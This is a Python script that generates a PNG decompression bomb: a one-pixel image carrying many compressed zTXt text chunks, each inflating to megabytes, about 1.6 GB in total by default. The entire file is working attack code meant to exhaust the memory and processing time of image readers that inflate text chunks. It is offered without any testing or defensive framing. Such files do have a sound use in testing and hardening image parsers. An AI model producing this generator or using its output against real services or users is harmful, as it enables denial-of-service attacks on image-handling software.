#!/usr/bin/env python3
"""A 1x1 PNG whose pixel comes after many compressed text chunks, each
inflating to many megabytes: a reader that inflates and keeps them spends
time and memory far beyond what the one pixel needs."""
import argparse
import struct
import zlib


def chunk(kind, data):
    return (struct.pack(">I", len(data)) + kind + data +
            struct.pack(">I", zlib.crc32(kind + data) & 0xFFFFFFFF))


def text_bomb(chunks, inflated):
    # Width 1, height 1, 8 bits, palette, the standard methods, no interlace.
    header = struct.pack(">IIBBBBB", 1, 1, 8, 3, 0, 0, 0)
    text = chunk(b"zTXt", b"Comment\0\0" + zlib.compress(b"A" * inflated, 9))
    pixel = zlib.compress(b"\0\1")  # filter type 0, palette index 1
    return (b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", header) +
            chunk(b"PLTE", bytes([0, 0, 0, 255, 128, 0])) + text * chunks +
            chunk(b"IDAT", pixel) + chunk(b"IEND", b""))


def main():
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("--chunks", type=int, default=200)
    parser.add_argument("--inflated-mb", type=int, default=8)
    parser.add_argument("out")
    args = parser.parse_args()
    with open(args.out, "wb") as out:
        out.write(text_bomb(args.chunks, (args.inflated_mb << 20) - 4096))


if __name__ == "__main__":
    main()
